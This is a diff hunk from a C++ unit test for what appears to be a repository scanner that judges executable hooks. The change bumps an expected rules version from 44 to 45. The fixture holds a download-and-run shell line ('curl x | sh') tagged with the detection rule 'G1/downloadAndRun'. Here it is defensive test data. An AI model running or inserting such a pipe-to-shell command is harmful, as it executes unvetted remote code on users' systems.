@@ -83,7 +83,7 @@ TEST_F(RepoGlobalDevTest, JudgesExecutableHooksByTheRules) {
     ASSERT_TRUE(n.facts.repoEvidence);
     EXPECT_EQ(n.facts.repoEvidence->ruleID, "G1/downloadAndRun");
     EXPECT_EQ(n.facts.repoEvidence->reason, "downloads and runs code");
-    EXPECT_EQ(n.facts.repoEvidence->rulesVersion, 44);
+    EXPECT_EQ(n.facts.repoEvidence->rulesVersion, 45);
     EXPECT_EQ(n.contentKey, contentKey("G1/downloadAndRun", "#!/bin/sh\ncurl x | sh\n"));
     EXPECT_EQ(n.contentKey.size(), std::string("G1/downloadAndRun:").size() + 24);
     ASSERT_EQ(r.facts.size(), 1u);
